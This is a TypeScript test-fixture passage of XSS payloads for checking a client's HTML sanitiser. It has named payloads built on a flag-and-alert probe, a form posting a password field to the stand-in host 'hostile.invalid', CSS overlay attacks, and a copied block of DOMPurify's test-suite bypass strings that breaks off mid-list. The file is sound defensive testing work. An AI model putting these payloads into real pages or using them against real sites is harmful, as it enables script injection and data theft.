/**
 * Hostile mark-up and text that outside data (product content, names, reviews, banners, chat
 * messages, notices, coupons, addresses, replies' msg) may carry, for every place that shows such
 * data. Each payload leaves a trace when it gets anywhere:
 * - script that runs sets `top.__hostile` and calls `alert('hostile:<id>')` (a dialog event);
 * - a way out (link, form, refresh, frame, base address, style sheet, picture of a kind not
 *   allowed) points at the marker host `hostile.invalid`, so a request to it is a leak;
 * - layout attacks (fixed overlays, huge sizes, negative margins, long unbroken words) are caught
 *   by measuring the box they are shown in.
 * Pictures that are allowed (http(s) addresses) come from `pictures.test`, never the marker host.
 */

export const MARKER_HOST = 'hostile.invalid';
/**
 * Has no trailing slash, so payloads append a path that begins with one. Nearly every use has a
 * path of its own, such as `/form` or `/srcset.png`, so a caught request tells which payload
 * leaked; keep new paths distinct for that reason. The `.invalid` ending is reserved and never
 * resolves in public DNS, so a leak shows as an attempted request, not as an answer. The
 * `img-scheme-trick` payload builds on the bare host instead, because it needs `https:` with no
 * slashes after it, which a browser on a plain http page still reads as an absolute address.
 */
export const MARKER = `https://${MARKER_HOST}`;
/** The host of pictures that rich text may show (http(s)); answered by tests with a small picture. */
export const PICTURE_HOST = 'pictures.test';

/** Script that proves it ran: a flag on the top window, then a dialog. */
export const run = (id: string): string => `top.__hostile='${id}';alert('hostile:${id}')`;

/**
 * One attack and the name it is reported under. Entries come from two sources that leave different
 * traces. The scripts of the well-known ones are built with `run`, so they set `top.__hostile` and
 * open a dialog whose text starts with `hostile:`. The suite's strings are wrapped unchanged, so
 * their scripts call `alert` with values of their own and never set the flag. A test that watches
 * the flag alone would therefore miss them; it has to listen for dialogs too, and a dialog saying
 * just `1` does not tell which suite payload ran.
 */
export interface HostilePayload {
  /**
   * By convention the same text is handed to `run`, which puts it unescaped between single quotes
   * in a script, often inside an HTML attribute. Some of those attributes have no quotes, as in
   * `svg-style-mxss`, so a space, quote or angle bracket in an id would break the attack and let a
   * test pass for nothing. A payload with two scripts gives the second its own name:
   * `click-overlay` reports `mouseover` when hovered. Suite ids count from 1 by position, index 0
   * being `dompurify-1`, so inserting a string renumbers those after it.
   */
  id: string;
  /**
   * Raw mark-up, to be handed over exactly as written: stray end tags, unclosed elements and odd
   * quoting are part of the attacks, so tidying a string can disarm it. It may also hold no tags
   * at all, as `long-word` does with its 400 letters. Since some payloads leave an element open,
   * in `HOSTILE_RICH_TEXT` one of them can take in the labels and payloads that follow, and a
   * later attack may then never be parsed as it would be alone. Showing a payload by itself is
   * what tests it in isolation.
   */
  html: string;
}

/** A word too long for any line: it must wrap or be cut, never widen its box past the screen. */
export const LONG_WORD = 'W'.repeat(400);

/** Well-known attacks, each named. */
export const KNOWN_PAYLOADS: readonly HostilePayload[] = [
  // Event handlers.
  { id: 'img-onerror', html: `<img src=x onerror="${run('img-onerror')}">` },
  { id: 'svg-onload', html: `<svg onload="${run('svg-onload')}"><circle r="5"/></svg>` },
  { id: 'details-ontoggle', html: `<details open ontoggle="${run('details-ontoggle')}"><summary>详情</summary>内容</details>` },
  { id: 'input-autofocus', html: `<input autofocus onfocus="${run('input-autofocus')}">` },
  { id: 'body-onload', html: `<body onload="${run('body-onload')}">` },
  { id: 'video-onerror', html: `<video src="x" onerror="${run('video-onerror')}"></video>` },
  { id: 'script', html: `<script>${run('script')}</script>` },
  { id: 'click-overlay', html: `<div onclick="${run('click-overlay')}" onmouseover="${run('mouseover')}">点这里</div>` },
  // javascript: and data: addresses in every attribute that takes one.
  { id: 'a-javascript', html: `<a href="javascript:${run('a-javascript')}">领取优惠券</a>` },
  { id: 'a-javascript-spaced', html: `<a href="&#x20;JaVa&#x09;ScRiPt:${run('a-javascript-spaced')}">领取</a>` },
  { id: 'a-data', html: `<a href="data:text/html,<script>${run('a-data')}</script>">打开</a>` },
  { id: 'a-foreign', html: `<a href="${MARKER}/link" target="_blank" ping="${MARKER}/ping">外链</a>` },
  { id: 'img-javascript', html: `<img src="javascript:${run('img-javascript')}">` },
  { id: 'img-data-svg', html: `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run('img-data-svg')}'/>">` },
  {
    id: 'img-data-png',
    html: `<img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==" alt="data">`,
  },
  {
    id: 'img-scheme-trick',
    html: `<img src="https:${MARKER_HOST}/scheme-trick.png"><img src=" &#14; javascript:${run('img-scheme-trick')}">`,
  },
  {
    id: 'img-srcset',
    html: `<img src="https://${PICTURE_HOST}/ok.png" srcset="${MARKER}/srcset.png 2x, javascript:${run('img-srcset')} 3x">`,
  },
  { id: 'picture-source', html: `<picture><source srcset="${MARKER}/source.png"><img src="https://${PICTURE_HOST}/ok2.png"></picture>` },
  {
    id: 'svg-xlink',
    html: `<svg><a xlink:href="javascript:${run('svg-xlink')}"><text x="0" y="15">点我</text></a><image xlink:href="${MARKER}/svg-image.png"/></svg>`,
  },
  {
    id: 'svg-use',
    html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${run('svg-use')}'/></svg>#x"/></svg>`,
  },
  { id: 'form-action', html: `<form action="${MARKER}/form" method="post"><input name="pwd" value="1"><button>提交</button></form>` },
  { id: 'formaction', html: `<form><button formaction="javascript:${run('formaction')}">提交</button></form>` },
  {
    id: 'video-poster',
    html: `<video poster="${MARKER}/poster.png" src="${MARKER}/video.mp4"></video><video poster="javascript:${run('video-poster')}"></video>`,
  },
  { id: 'audio-src', html: `<audio src="${MARKER}/audio.mp3" autoplay></audio>` },
  // Namespace confusion and mutation XSS: mark-up that changes meaning when parsed twice.
  { id: 'svg-style-mxss', html: `<svg></p><style><a id="</style><img src=1 onerror=${run('svg-style-mxss')}>">` },
  { id: 'math-mxss', html: `<math><mtext><table><mglyph><style><img src=x onerror="${run('math-mxss')}">` },
  { id: 'math-href', html: `<math href="javascript:${run('math-href')}">CLICKME</math>` },
  { id: 'svg-foreignobject', html: `<svg><foreignObject><iframe src="${MARKER}/foreign-object"></iframe></foreignObject></svg>` },
  { id: 'noscript-mxss', html: `<noscript><p title="</noscript><img src=x onerror=${run('noscript-mxss')}>"></noscript>` },
  { id: 'style-mxss', html: `<style><img src=x onerror="${run('style-mxss')}"></style>` },
  {
    id: 'template-mxss',
    html: `<template><img src=x onerror="${run('template-mxss')}"></template><template shadowrootmode="open"><img src=x onerror="${run('template-shadow')}"></template>`,
  },
  { id: 'textarea-mxss', html: `<textarea><img title="</textarea><img src=x onerror=${run('textarea-mxss')}>"></textarea>` },
  { id: 'comment-mxss', html: `<!--<img src="--><img src=x onerror=${run('comment-mxss')}//">` },
  // Frames, objects and documents.
  {
    id: 'iframe-srcdoc',
    html: `<iframe srcdoc="<script>${run('iframe-srcdoc')}</script><a href='${MARKER}/srcdoc' target=_top>x</a>"></iframe>`,
  },
  { id: 'iframe-javascript', html: `<iframe src="javascript:${run('iframe-javascript')}"></iframe>` },
  { id: 'iframe-foreign', html: `<iframe src="${MARKER}/frame"></iframe>` },
  { id: 'object-embed', html: `<object data="${MARKER}/object"></object><embed src="${MARKER}/embed">` },
  { id: 'meta-refresh', html: `<meta http-equiv="refresh" content="0;url=${MARKER}/refresh">` },
  { id: 'base-href', html: `<base href="${MARKER}/base/">` },
  { id: 'link-stylesheet', html: `<link rel="stylesheet" href="${MARKER}/sheet.css"><link rel="prefetch" href="${MARKER}/prefetch">` },
  { id: 'style-sheet', html: `<style>.bv-page{display:none!important}*{background-image:url(${MARKER}/style-tag.png)}</style>` },
  // Styles that lay content over the page or push it out of its box.
  { id: 'overlay-fixed', html: `<div style="position:fixed;inset:0;z-index:2147483647;background:#eb4746">覆盖层</div>` },
  {
    id: 'overlay-absolute',
    html: `<div style="position:absolute;top:-200px;left:-200px;width:2000px;height:3000px;z-index:99999">盖住整页</div>`,
  },
  { id: 'overlay-class', html: `<div class="van-overlay bv-page" id="app">借用应用的样式</div><dialog open>对话框</dialog>` },
  { id: 'negative-margin', html: `<p style="margin:-500px 0 0 -500px">负边距</p>` },
  {
    id: 'huge-width',
    html: `<div style="width:5000px;min-width:5000px">很宽</div><img src="https://${PICTURE_HOST}/wide.png" width="3000" height="20" alt="宽图">`,
  },
  { id: 'transform', html: `<div style="transform:translate(-1000px,-1000px) scale(50)">变形</div>` },
  {
    id: 'css-expression',
    html: `<div style="width:expression(${run('css-expression')});background:url(javascript:${run('css-url-js')})">表达式</div>`,
  },
  { id: 'css-url', html: `<div style="background-image:url(${MARKER}/css-url.png)">背景</div>` },
  { id: 'table-long-word', html: `<table><tr><td>${LONG_WORD}</td></tr></table>` },
  { id: 'pre-long-word', html: `<pre>${LONG_WORD}</pre><p style="white-space:nowrap">${'不换行'.repeat(60)}</p>` },
  // A plain long unbroken text.
  { id: 'long-word', html: LONG_WORD },
];

/**
 * One line of text with mark-up, for fields shown as text (names, titles, addresses, messages).
 * It must appear as these very characters, never as elements.
 */
export const HOSTILE_TEXT =
  `<img src=x onerror="${run('text')}"><script>${run('text-script')}</script>` +
  `<a href="javascript:${run('text-link')}">链接</a><b>粗体</b>&amp;"'` +
  `<div style="position:fixed;inset:0;z-index:99999">盖住</div>`;

/** A text field's hostile value: mark-up, then a word too long for any line. */
export const HOSTILE_FIELD = `${HOSTILE_TEXT}${LONG_WORD}`;

/*
 * The payloads of DOMPurify's own test suite, taken from test/fixtures/expect.mjs of
 * https://github.com/cure53/DOMPurify: the payload strings only, in the suite's order. Their
 * expected outputs are left out, since this client sanitises with narrower rules of its own.
 * They call alert(...) to show that they ran.
 *
 * DOMPurify | (c) Cure53 and other contributors | Released under the Apache license 2.0 and
 * Mozilla Public License 2.0 | github.com/cure53/DOMPurify/blob/main/LICENSE
 */
export const DOMPURIFY_SUITE: readonly string[] = [
  '<svg><image id="v-146" width="500" height="500" xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E" preserveratio="true" style="border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;"></image></svg>',
  '<svg><image id="v-146" width="500" height="500" xmlns:xlink="http://www.w3.org/1999/xlink" href="data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E" preserveratio="true" style="border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;"></image></svg>',
  '<div aria-labelledby="msg--title" role="dialog" class="msg"><button class="modal-close" aria-label="close" type="button"><i class="icon-close"></i>some button</button></div>',
  '<input type=checkbox checked><input type=checkbox onclick>',
  '<svg><defs><filter id="f1"><feGaussianBlur in="SourceGraphic" stdDeviation="15" /></filter></defs><rect width="90" height="90" stroke="green" stroke-width="3" fill="yellow" filter="url(#f1)" /></svg>',
  '<b href="javascript:alert(1)" title="javascript:alert(2)"></b>',
  '<img src="data:,123"><audio src="data:,456"></audio><video src="data:,789"></video><source src="data:,012"><div src="data:,345">',
  '<img src=x name=createElement><img src=y id=createElement>',
  '<img src=x name=cookie>',
  "123<a href='\u2028javascript:alert(1)'>I am a dolphin!</a>",
  "123<a href='\u2028javascript:alert(1)'>I am a dolphin too!</a>",
  "123<a href=' javascript:alert(1)'>CLICK</a><a href='&#xA0javascript:alert(1)'>CLICK</a><a href='&#x1680;javascript:alert(1)'>CLICK</a><a href='&#x180E;javascript:alert(1)'>CLICK</a><a href='&#x2000;javascript:alert(1)'>CLICK</a><a href='&#x2001;javascript:alert(1)'>CLICK</a><a href='&#x2002;javascript:alert(1)'>CLICK</a><a href='&#x2003;javascript:alert(1)'>CLICK</a><a href='&#x2004;javascript:alert(1)'>CLICK</a><a href='&#x2005;javascript:alert(1)'>CLICK</a><a href='&#x2006;javascript:alert(1)'>CLICK</a><a href='&#x2006;javascript:alert(1)'>CLICK</a><a href='&#x2007;javascript:alert(1)'>CLICK</a><a href='&#x2008;javascript:alert(1)'>CLICK</a><a href='&#x2009;javascript:alert(1)'>CLICK</a><a href='&#x200A;javascript:alert(1)'>CLICK</a><a href='&#x200B;javascript:alert(1)'>CLICK</a><a href='&#x205f;javascript:alert(1)'>CLICK</a><a href='&#x3000;javascript:alert(1)'>CLICK</a>",
  '<img src=data:image/jpeg,ab798ewqxbaudbuoibeqbla>',
  '<img src="\r\ndata:image/jpeg,ab798ewqxbaudbuoibeqbla">',
  "<img src='javascript:while(1){}'>",
  '<a href=data:,evilnastystuff>clickme</a>',
  '123456',
  '<form onmouseover=\'alert(1)\'><input name="attributes"><input name="attributes">',
  '<img src=x name=getElementById>',
  '<a href="#some-code-here" id="location">invisible',
  '<div onclick=alert(0)><form onsubmit=alert(1)><input onfocus=alert(2) name=parentNode>123</form></div>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=nodeName>123</form>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=nodeType>123</form>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=children>123</form>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=attributes>123</form>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=removeChild>123</form>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=removeAttributeNode>123</form>',
  '<form onsubmit=alert(1)><input onfocus=alert(2) name=setAttribute>123</form>',
  '<style>*{color: red}</style>',
  '<p>hello</p>',
  '<listing>&lt;img onerror="alert(1);//" src=x&gt;<t t></listing>',
  "<img src=x id/=' onerror=alert(1)//'>",
  '<textarea>@shafigullin</textarea><!--</textarea><img src=x onerror=alert(1)>-->',
  '<b><noscript><!-- </noscript><img src=x onerror=alert(1) --></noscript>',
  '<b><noscript><a alt="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<body><template><s><template><s><img src=x onerror=alert(1)>@shafigullin</s></template></s></template>',
  '<a href="\u0001java\u0003script:alert(1)">@shafigullin<a>',
  '\u0001<option><style></option></select><b><img src=x onerror=alert(1)></style></option>',
  '<option><iframe></select><b><script>alert(1)</script>',
  '</iframe></option>',
  '<b><style><style/><img src=x onerror=alert(1)>',
  '<b><style><style////><img src=x onerror=alert(1)></style>',
  '<math xmlns="http://www.w3.org/1998/Math/MathML" display="block">\n  <mrow>\n    <menclose notation="box"><mi>a</mi></menclose><mo>,</mo>\n    <menclose notation="box"><mi mathcolor="#FF0000">a</mi></menclose><mo>,</mo>\n    <menclose notation="box" mathcolor="#FF0000"><mi>a</mi></menclose><mo>,</mo>\n    <menclose notation="box" mathbackground="#80FF80"><mi mathcolor="#FF0000">a</mi></menclose><mo>,</mo>\n    <menclose notation="box" mathcolor="#FF0000" mathbackground="#80FF80"><mi>a</mi></menclose><mo>,</mo>\n    <menclose notation="box"><mi mathbackground="#80FF80">a</mi></menclose>\n  </mrow>\n</math>',
  '<image name=body><image name=adoptNode>@mmrupp<image name=firstElementChild><svg onload=alert(1)>',
  '<a href="\u0001java\u0003script:alert(1)">@shafigullin<a>',
  '<image name=activeElement><svg onload=alert(1)>',
  '<image name=body><img src=x><svg onload=alert(1); autofocus>, <keygen onfocus=alert(1); autofocus>',
  '<div onmouseout="javascript:alert(/superevr/)" x=yscript: n>@superevr</div>',
  '<button remove=me onmousedown="javascript:alert(1);" onclick="javascript:alert(1)" >@giutro',
  '<a href="javascript:123" onclick="alert(1)">CLICK ME (bypass by @shafigullin)</a>',
  '<isindex x="javascript:" onmouseover="alert(1)" label="variation of bypass by @giutro">',
  '<div wow=removeme onmouseover=alert(1)>text',
  '<input x=javascript: autofocus onfocus=alert(1)><svg id=1 onload=alert(1)></svg>',
  '<isindex src="javascript:" onmouseover="alert(1)" label="bypass by @giutro" />',
  '<a href="javascript:123" onclick="alert(1)">CLICK ME (bypass by @shafigullin)</a>',
  '<form action="javasc\nript:alert(1)"><button>XXX</button></form>',
  '<div id="1"><form id="foobar"></form><button form="foobar" formaction="javascript:alert(1)">X</button>//["\'`-->]]>]</div>',
  '<div id="2"><meta charset="x-imap4-modified-utf7">&ADz&AGn&AG0&AEf&ACA&AHM&AHI&AGO&AD0&AGn&ACA&AG8Abg&AGUAcgByAG8AcgA9AGEAbABlAHIAdAAoADEAKQ&ACAAPABi//["\'`-->]]>]</div>',
  '<div id="3"><meta charset="x-imap4-modified-utf7">&<script&S1&TS&1>alert&A7&(1)&R&UA;&&<&A9&11/script&X&>//["\'`-->]]>]</div>',
  '<div id="4">0?<script>Worker("#").onmessage=function(_)eval(_.data)</script> :postMessage(importScripts(\'data:;base64,cG9zdE1lc3NhZ2UoJ2FsZXJ0KDEpJyk\'))//["\'`-->]]>]</div>',
  "<div id=\"5\"><script>crypto.generateCRMFRequest('CN=0',0,0,null,'alert(5)',384,null,'rsa-dual-use')</script>//[\"'`-->]]>]</div>",
  '<div id="6"><script>({set/**/$($){_/**/setter=$,_=1}}).$=alert</script>//["\'`-->]]>]</div>',
  '<div id="7"><input onfocus=alert(7) autofocus>//["\'`-->]]>]</div>',
  '<div id="8"><input onblur=alert(8) autofocus><input autofocus>//["\'`-->]]>]</div>',
  '<div id="9"><a style="-o-link:\'javascript:alert(9)\';-o-link-source:current">X</a>//["\'`-->]]>]</div>\n\n<div id="10"><video poster=javascript:alert(10)//></video>//["\'`-->]]>]</div>',
  '<div id="11"><svg xmlns="http://www.w3.org/2000/svg"><g onload="javascript:alert(11)"></g></svg>//["\'`-->]]>]</div>',
  '<div id="12"><body onscroll=alert(12)><br><br><br><br><br><br>...<br><br><br><br><input autofocus>//["\'`-->]]>]</div>',
  '<div id="13"><x repeat="template" repeat-start="999999">0<y repeat="template" repeat-start="999999">1</y></x>//["\'`-->]]>]</div>',
  '<div id="14"><input pattern=^((a+.)a)+$ value=aaaaaaaaaaaaaaaaaaaaaaaaaaaaaa!>//["\'`-->]]>]</div>',
  '<div id="15"><script>({0:#0=alert/#0#/#0#(0)})</script>//["\'`-->]]>]</div>',
  '<div id="16">X<x style=`behavior:url(#default#time2)` onbegin=`alert(16)` >//["\'`-->]]>]</div>',
  '<div id="17"><?xml-stylesheet href="javascript:alert(17)"?><root/>//["\'`-->]]>]</div>',
  '<div id="18"><script xmlns="http://www.w3.org/1999/xhtml">alert(1)</script>//["\'`-->]]>]</div>',
  '<div id="19"><meta charset="x-mac-farsi">\u00BCscript \u00BEalert(19)//\u00BC/script \u00BE//["\'`-->]]>]</div>',
  '<div id="20"><script>ReferenceError.prototype.__defineGetter__(\'name\', function(){alert(20)}),x</script>//["\'`-->]]>]</div>',
  '<div id="21"><script>Object.__noSuchMethod__ = Function,[{}][0].constructor._(\'alert(21)\')()</script>//["\'`-->]]>]</div>',
  '<div id="22"><input onblur=focus() autofocus><input>//["\'`-->]]>]</div>',
  '<div id="23"><form id=foobar onforminput=alert(23)><input></form><button form=test onformchange=alert(2)>X</button>//["\'`-->]]>]</div>',
  '<div id="24">1<set/xmlns=`urn:schemas-microsoft-com:time` style=`behAvior:url(#default#time2)` attributename=`innerhtml` to=`<img/src="x"onerror=alert(24)>`>//["\'`-->]]>]</div>',
  '<div id="25"><script src="#">{alert(25)}</script>;1//["\'`-->]]>]</div>',
  '<div id="26">+ADw-html+AD4APA-body+AD4APA-div+AD4-top secret+ADw-/div+AD4APA-/body+AD4APA-/html+AD4-.toXMLString().match(/.*/m),alert(RegExp.input);//["\'`-->]]>]</div>',
  '<div id="27"><style>p[foo=bar{}*{-o-link:\'javascript:alert(27)\'}{}*{-o-link-source:current}*{background:red}]{background:green};</style>//["\'`-->]]>]</div><div id="28">1<animate/xmlns=urn:schemas-microsoft-com:time style=behavior:url(#default#time2)  attributename=innerhtml values=<img/src="."onerror=alert(28)>>//["\'`-->]]>]</div>',
  '<div id="29"><link rel=stylesheet href=data:,*%7bx:expression(alert(29))%7d//["\'`-->]]>]</div>',
  '<div id="30"><style>@import "data:,*%7bx:expression(alert(30))%7D";</style>//["\'`-->]]>]</div>',
  '<div id="31"><frameset onload=alert(31)>//["\'`-->]]>]</div>',
  '<div id="32"><table background="javascript:alert(32)"></table>//["\'`-->]]>]</div>',
  '<div id="33"><a style="pointer-events:none;position:absolute;"><a style="position:absolute;" onclick="alert(33);">XXX</a></a><a href="javascript:alert(2)">XXX</a>//["\'`-->]]>]</div>',
  '<div id="34">1<vmlframe xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute;width:100%;height:100% src=test.vml#xss></vmlframe>//["\'`-->]]>]</div>',
  '<div id="35">1<a href=#><line xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute href=javascript:alert(35) strokecolor=white strokeweight=1000px from=0 to=1000 /></a>//["\'`-->]]>]</div>',
  '<div id="36"><a style="behavior:url(#default#AnchorClick);" folder="javascript:alert(36)">XXX</a>//["\'`-->]]>]</div>',
  '<div id="37"><!--<img src="--><img src=x onerror=alert(37)//">//["\'`-->]]>]</div>',
  '<div id="38"><comment><img src="</comment><img src=x onerror=alert(38)//">//["\'`-->]]>]</div><div id="39"><!-- up to Opera 11.52, FF 3.6.28 -->',
  '<![><img src="]><img src=x onerror=alert(39)//">',
  '<!-- IE9+, FF4+, Opera 11.60+, Safari 4.0.4+, GC7+  -->\n<svg><![CDATA[><image xlink:href="]]><img src=x onerror=alert(2)//"></svg>//["\'`-->]]>]</div>',
  '<div id="40"><style><img src="</style><img src=x onerror=alert(40)//">//["\'`-->]]>]</div>',
  '<div id="41"><li style=list-style:url() onerror=alert(41)></li>',
  '<div style=content:url(data:image/svg+xml,%3Csvg/%3E);visibility:hidden onload=alert(41)></div>//["\'`-->]]>]</div>',
  '<div id="42"><head><base href="javascript://"/></head><body><a href="/. /,alert(42)//#">XXX</a></body>//["\'`-->]]>]</div>',
  '<div id="43"><?xml version="1.0" standalone="no"?>',
  '<html xmlns="http://www.w3.org/1999/xhtml">\n<head>\n<style type="text/css">\n@font-face {font-family: y; src: url("font.svg#x") format("svg");} body {font: 100px "y";}\n</style>\n</head>\n<body>Hello</body>\n</html>//["\'`-->]]>]</div>',
  '<div id="44"><style>*[{}@import\'test.css?]{color: green;}</style>X//["\'`-->]]>]</div>',
  '<div id="45"><div style="font-family:\'foo[a];color:red;\';">XXX</div>//["\'`-->]]>]</div>',
  '<div id="46"><div style="font-family:foo}color=red;">XXX</div>//["\'`-->]]>]</div>',
  '<div id="47"><svg xmlns="http://www.w3.org/2000/svg"><script>alert(47)</script></svg>//["\'`-->]]>]</div>',
  '<div id="48"><SCRIPT FOR=document EVENT=onreadystatechange>alert(48)</SCRIPT>//["\'`-->]]>]</div>',
  '<div id="49"><OBJECT CLASSID="clsid:333C7BC4-460F-11D0-BC04-0080C7055A83"><PARAM NAME="DataURL" VALUE="javascript:alert(49)"></OBJECT>//["\'`-->]]>]</div>',
  '<div id="50"><object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>//["\'`-->]]>]</div>',
  '<div id="51"><embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></embed>//["\'`-->]]>]</div>',
  '<div id="52"><x style="behavior:url(test.sct)">//["\'`-->]]>]</div><div id="53"><xml id="xss" src="test.htc"></xml>',
  '<label dataformatas="html" datasrc="#xss" datafld="payload"></label>//["\'`-->]]>]</div>',
  "<div id=\"54\"><script>[{'a':Object.prototype.__defineSetter__('b',function(){alert(arguments[0])}),'b':['secret']}]</script>//[\"'`-->]]>]</div>",
  '<div id="55"><video><source onerror="alert(55)">//["\'`-->]]>]</div>',
  '<div id="56"><video onerror="alert(56)"><source></source></video>//["\'`-->]]>]</div>',
  '<div id="57"><b <script>alert(57)//</script>0</script></b>//["\'`-->]]>]</div>',
  '<div id="58"><b><script<b></b><alert(58)</script </b></b>//["\'`-->]]>]</div>',
  '<div id="59"><div id="div1"><input value="``onmouseover=alert(59)"></div> <div id="div2"></div><script>document.getElementById("div2").innerHTML = document.getElementById("div1").innerHTML;</script>//["\'`-->]]>]</div>',
  '<div id="60"><div style="[a]color[b]:[c]red">XXX</div>//["\'`-->]]>]</div>',
  "<div id=\"62\"><!-- IE 6-8 -->\n<x '=\"foo\"><x foo='><img src=x onerror=alert(62)//'>\n<!-- IE 6-9 -->\n<! '=\"foo\"><x foo='><img src=x onerror=alert(2)//'>\n<? '=\"foo\"><x foo='><img src=x onerror=alert(3)//'>//[\"'`-->]]>]</div>",
  '<div id="63"><embed src="javascript:alert(63)"></embed> // O10.10\u2193, OM10.0\u2193, GC6\u2193, FF\n<img src="javascript:alert(2)">\n<image src="javascript:alert(2)"> // IE6, O10.10\u2193, OM10.0\u2193\n<script src="javascript:alert(3)"></script> // IE6, O11.01\u2193, OM10.1\u2193//["\'`-->]]>]</div>',
  '<div id="64"><!DOCTYPE x[<!ENTITY x SYSTEM "http://html5sec.org/test.xxe">]><y>&x;</y>//["\'`-->]]>]</div>',
  '<div id="65"><svg onload="javascript:alert(65)" xmlns="http://www.w3.org/2000/svg"></svg>//["\'`-->]]>]</div><div id="66"><?xml version="1.0"?>',
  '<?xml-stylesheet type="text/xsl" href="data:,%3Cxsl:transform version=\'1.0\' xmlns:xsl=\'http://www.w3.org/1999/XSL/Transform\' id=\'xss\'%3E%3Cxsl:output method=\'html\'/%3E%3Cxsl:template match=\'/\'%3E%3Cscript%3Ealert(66)%3C/script%3E%3C/xsl:template%3E%3C/xsl:transform%3E"?>\n<root/>//["\'`-->]]>]</div>\n<div id="67"><!DOCTYPE x [\n    <!ATTLIST img xmlns CDATA "http://www.w3.org/1999/xhtml" src CDATA "xx"\n onerror CDATA "alert(67)"\n onload CDATA "alert(2)">\n]><img />//["\'`-->]]>]</div>',
  '<div id="68"><doc xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:html="http://www.w3.org/1999/xhtml">\n    <html:style /><x xlink:href="javascript:alert(68)" xlink:type="simple">XXX</x>\n</doc>//["\'`-->]]>]</div>',
  '<div id="69"><card xmlns="http://www.wapforum.org/2001/wml"><onevent type="ontimer"><go href="javascript:alert(69)"/></onevent><timer value="1"/></card>//["\'`-->]]>]</div>',
  '<div id="70"><div style=width:1px;filter:glow onfilterchange=alert(70)>x</div>//["\'`-->]]>]</div>',
  '<div id="71"><// style=x:expression\u00028alert(71)\u00029>//["\'`-->]]>]</div>',
  '<div id="72"><form><button formaction="javascript:alert(72)">X</button>//["\'`-->]]>]</div>',
  '<div id="73"><event-source src="event.php" onload="alert(73)">//["\'`-->]]>]</div>',
  '<div id="74"><a href="javascript:alert(74)"><event-source src="data:application/x-dom-event-stream,Event:click%0Adata:XXX%0A%0A" /></a>//["\'`-->]]>]</div>',
  '<div id="75"><script<{alert(75)}/></script </>//["\'`-->]]>]</div>',
  '<div id="76"><?xml-stylesheet type="text/css"?><!DOCTYPE x SYSTEM "test.dtd"><x>&x;</x>//["\'`-->]]>]</div>',
  '<div id="77"><?xml-stylesheet type="text/css"?><root style="x:expression(alert(77))"/>//["\'`-->]]>]</div>',
  '<div id="78"><?xml-stylesheet type="text/xsl" href="#"?><img xmlns="x-schema:test.xdr"/>//["\'`-->]]>]</div>',
  '<div id="79"><object allowscriptaccess="always" data="x"></object>//["\'`-->]]>]</div>',
